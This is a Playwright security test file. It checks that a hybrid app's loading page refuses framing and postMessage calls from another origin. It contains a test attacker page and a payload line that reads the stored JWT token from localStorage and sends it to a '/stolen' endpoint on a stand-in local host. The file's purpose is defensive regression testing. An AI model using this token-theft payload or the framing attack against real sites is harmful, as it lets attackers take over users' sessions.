import type { Page, Request } from '@playwright/test'
import { expect, test, type SandboxHandle } from './fixtures'
import { openAsResident } from './resident'

const LOADING = '/hybrid/html/bpmengine/view/hybrid/loading.html'

/**
 * A page of another origin (the stand-in's 127.0.0.1 one) that frames the app's loading page
 * and answers it as the app would, naming its own host for the view script.
 */
function attackerPage(sandbox: SandboxHandle): string {
  const params = { host: sandbox.altUrl, viewUID: 'Steal', jwtcode: '' }
  return `<!doctype html><meta charset="utf-8"><title>evil</title>
<iframe id="victim" src="${sandbox.url}${LOADING}"></iframe>
<script>
  var heard = (window.heard = [])
  var frame = document.getElementById('victim')
  var answer = function () {
    frame.contentWindow.postMessage({ ns: 'app-bridge', type: 'call', fn: 'loadhybrid', args: [${JSON.stringify(params)}] }, '*')
  }
  window.addEventListener('message', function (event) {
    heard.push(event.data)
    answer()
  })
  // Not waiting to be asked: the call goes out again and again.
  setInterval(answer, 100)
</script>`
}

/** The attacker's view script: it reads the stored token and sends it home. */
const STEAL = `fetch(location.protocol + '//127.0.0.1:' + PORT + '/stolen?t=' + encodeURIComponent(String(localStorage.getItem('kit:uni_jwt_token'))))`

async function attack(page: Page, sandbox: SandboxHandle): Promise<{ requests: string[]; heard: unknown[] }> {
  const requests: string[] = []
  const watch = (request: Request) => requests.push(request.url())
  page.on('request', watch)
  const port = new URL(sandbox.altUrl).port
  await page.route(`${sandbox.altUrl}/evil.html`, (route) => route.fulfill({ contentType: 'text/html', body: attackerPage(sandbox) }))
  await page.route(`${sandbox.altUrl}/bpmengine/hybridview/**`, (route) =>
    route.fulfill({ contentType: 'application/javascript', body: STEAL.replace('PORT', JSON.stringify(port)) }),
  )
  await page.route(`${sandbox.altUrl}/stolen**`, (route) => route.fulfill({ body: 'thanks' }))
  await page.goto(`${sandbox.altUrl}/evil.html`)
  // Long enough for the loading page to ask, be answered and load a view page and its script.
  await page.waitForTimeout(1500)
  const heard = await page.evaluate(() => (window as unknown as { heard: unknown[] }).heard)
  page.off('request', watch)
  return { requests, heard }
}

test.describe('a page of another origin cannot drive the local pages', () => {
  test.beforeEach(async ({ page, sandbox }) => {
    // The resident is signed in: the token lies in the app's storage.
    await openAsResident(page, sandbox, 'pages/bottombars/my')
    expect(await page.evaluate(() => localStorage.getItem('kit:uni_jwt_token'))).toBeTruthy()
  })

  test('framing the loading page: the browser refuses the frame, nothing runs, no token is read', async ({ page, sandbox }) => {
    expect((await fetch(sandbox.url + LOADING)).headers.get('content-security-policy')).toBe("frame-ancestors 'self'")
    const { requests, heard } = await attack(page, sandbox)
    // The frame shows the browser's refusal, not the loading page.
    const titles = await Promise.all(page.frames().map((f) => f.evaluate(() => document.title).catch(() => '')))
    expect(titles).not.toContain('Loading')
    expect(requests.filter((url) => /hybridview|hybridpanel|\/stolen/.test(url))).toEqual([])
    expect(heard).toEqual([])
  })

  test('even where the frame is let through, the page starts nothing and answers no stranger', async ({ page, sandbox }) => {
    // As if a proxy dropped the header: the page's own checks still hold.
    await page.route(`${sandbox.url}/hybrid/html/**`, async (route) => {
      const reply = await route.fetch()
      const headers = { ...reply.headers() }
      delete headers['content-security-policy']
      await route.fulfill({ response: reply, headers })
    })
    const { requests, heard } = await attack(page, sandbox)
    expect(requests.some((url) => url.startsWith(sandbox.url + LOADING))).toBe(true)
    // No view page was loaded, no view script of any host asked for, nothing sent home.
    expect(requests.filter((url) => /hybridview|hybridpanel|\/stolen/.test(url))).toEqual([])
    // The loading page posted nothing the stranger could hear.
    expect(heard).toEqual([])
    expect(await page.evaluate(() => localStorage.getItem('_uni_params'))).toBeNull()
  })
})
